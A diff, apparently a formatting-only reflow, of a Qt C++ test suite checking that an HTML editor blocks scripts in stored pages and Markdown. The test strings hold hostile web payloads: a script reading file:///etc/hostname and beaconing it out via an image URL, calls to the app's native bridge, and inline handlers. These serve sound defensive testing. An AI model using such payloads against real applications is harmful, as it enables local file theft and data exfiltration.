@@ -100,8 +100,8 @@ public:
                 const QByteArray xReq = pSock->readAll();
                 m_vPaths << QString::fromUtf8(xReq.split(' ').value(1));
                 const QByteArray xPng = imageBytes(1, 1);
-                pSock->write("HTTP/1.0 200 OK\r\nContent-Type: image/png\r\nContent-Length: " + QByteArray::number(xPng.size())
-                             + "\r\n\r\n" + xPng);
+                pSock->write("HTTP/1.0 200 OK\r\nContent-Type: image/png\r\nContent-Length: " +
+                             QByteArray::number(xPng.size()) + "\r\n\r\n" + xPng);
                 pSock->disconnectFromHost();
             });
         });
@@ -708,7 +708,6 @@ TEST_F(HtmlEdit, PastedRemoteImagesAreDownloadedAfterThePrompt)
     EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("document.querySelector('#d img').naturalWidth")).toInt() == 7; }));
 }
 
-
 // A stored page that tries everything a page of someone else's database could: a script as
 // its first element, a script file, inline handlers, a frame and an object, each sending what
 // it finds to a listener. None of it runs; the page's body shows, its remote image still
@@ -720,10 +719,12 @@ TEST_F(HtmlEdit, AStoredPagesOwnScriptsNeverRun)
     const QString sBase = xSink.base();
     ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/evil.js"),
                         QStringLiteral("new Image().src='%1/file?'+typeof kvx;").arg(sBase).toUtf8()));
-    const QString sSteal = QStringLiteral(
-        "var x=new XMLHttpRequest();try{x.open('GET','file:///etc/hostname',false);x.send();}catch(e){}"
-        "window.g_bRan=1;new Image().src='%1/first?'+typeof kvx+encodeURIComponent(x.responseText);"
-        "if(window.kvx){kvx.notifyKeyDown(81,true,false,false,false);kvx.paste();}").arg(sBase);
+    const QString sSteal =
+        QStringLiteral(
+            "var x=new XMLHttpRequest();try{x.open('GET','file:///etc/hostname',false);x.send();}catch(e){}"
+            "window.g_bRan=1;new Image().src='%1/first?'+typeof kvx+encodeURIComponent(x.responseText);"
+            "if(window.kvx){kvx.notifyKeyDown(81,true,false,false,false);kvx.paste();}")
+            .arg(sBase);
     _CLogLines xLog;
     ASSERT_TRUE(open(QStringLiteral("<script>%1</script><html><head><script src='evil.js'></script></head>"
                                     "<body onload=\"new Image().src='%2/onload'\"><p id='p'>Body text</p>"
@@ -734,10 +735,13 @@ TEST_F(HtmlEdit, AStoredPagesOwnScriptsNeverRun)
                                     "<svg><script>new Image().src='%2/svg'</script></svg></body></html>")
                          .arg(sSteal, sBase)));
     // Four scripts and two handlers refused, the remote image loaded.
-    EXPECT_TRUE(QTest::qWaitFor([&]() { return countOf(QStringLiteral("Content Security Policy")) >= 6; }, 10000))
+    EXPECT_TRUE(
+        QTest::qWaitFor([&]() { return countOf(QStringLiteral("Content Security Policy")) >= 6; }, 10000))
         << _CLogLines::lines().join(QLatin1Char('\n')).toStdString();
-    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("document.getElementById('r').naturalWidth")).toInt() == 1; }));
-    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("dom.hasSelection !== undefined")).toBool(); }));
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&]() { return js(QStringLiteral("document.getElementById('r').naturalWidth")).toInt() == 1; }));
+    EXPECT_TRUE(
+        QTest::qWaitFor([&]() { return js(QStringLiteral("dom.hasSelection !== undefined")).toBool(); }));
     QTest::mouseClick(pEdit.get(), Qt::LeftButton, Qt::NoModifier,
                       pEdit->page()->mainFrame()->findFirstElement(QStringLiteral("#a")).geometry().center());
     QCoreApplication::processEvents();
@@ -777,16 +781,19 @@ TEST_F(HtmlEdit, AMarkdownPageRunsOnlyTheProgramsScripts)
     _CLoopbackRecorder xSink;
     ASSERT_TRUE(xSink.isListening());
     _CLogLines xLog;
-    const QString sMd = QStringLiteral(
-        "[TOC]\n\n# Head\n\n<script>window.g_bRan=1;new Image().src='%1/md';</script>\n\n"
-        "<img src='none.png' onerror=\"new Image().src='%1/mderr'\">\n\n"
-        "```cpp\nint main() { return 0; }\n```\n\nMath $$x^2$$ here\n")
-                            .arg(xSink.base());
+    const QString sMd =
+        QStringLiteral("[TOC]\n\n# Head\n\n<script>window.g_bRan=1;new Image().src='%1/md';</script>\n\n"
+                       "<img src='none.png' onerror=\"new Image().src='%1/mderr'\">\n\n"
+                       "```cpp\nint main() { return 0; }\n```\n\nMath $$x^2$$ here\n")
+            .arg(xSink.base());
     ASSERT_TRUE(open(sMd, QStringLiteral("_~_~_notes.md")));
-    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("!!document.querySelector('nav.toc')")).toBool(); }));
-    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("!!document.querySelector('pre code.hljs')")).toBool(); }));
-    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("typeof MathJax !== 'undefined' && !!MathJax.Hub")).toBool(); },
-                                20000))
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&]() { return js(QStringLiteral("!!document.querySelector('nav.toc')")).toBool(); }));
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&]() { return js(QStringLiteral("!!document.querySelector('pre code.hljs')")).toBool(); }));
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&]() { return js(QStringLiteral("typeof MathJax !== 'undefined' && !!MathJax.Hub")).toBool(); },
+        20000))
         << _CLogLines::lines().join(QLatin1Char('\n')).toStdString();
     EXPECT_TRUE(QTest::qWaitFor([&]() { return countOf(QStringLiteral("Content Security Policy")) >= 2; }));
     EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
@@ -856,8 +863,12 @@ TEST_F(HtmlEdit, NoLocalFileThroughTheDatabasesOwnFolderOrVariables)
     for (int i = 0; i < vSrc.size(); ++i)
         sImgs += QStringLiteral("<img id='i%1' src='%2'>").arg(i).arg(vSrc.at(i).toHtmlEscaped());
     ASSERT_TRUE(open(QStringLiteral("<html><body>%1</body></html>").arg(sImgs)));
-    const auto widthOf = [&](int i) { return js(QStringLiteral("document.getElementById('i%1').naturalWidth").arg(i)).toInt(); };
-    const auto done = [&](int i) { return js(QStringLiteral("document.getElementById('i%1').complete").arg(i)).toBool(); };
+    const auto widthOf = [&](int i) {
+        return js(QStringLiteral("document.getElementById('i%1').naturalWidth").arg(i)).toInt();
+    };
+    const auto done = [&](int i) {
+        return js(QStringLiteral("document.getElementById('i%1').complete").arg(i)).toBool();
+    };
     ASSERT_TRUE(QTest::qWaitFor([&]() {
         for (int i = 0; i < vSrc.size(); ++i)
             if (!done(i))
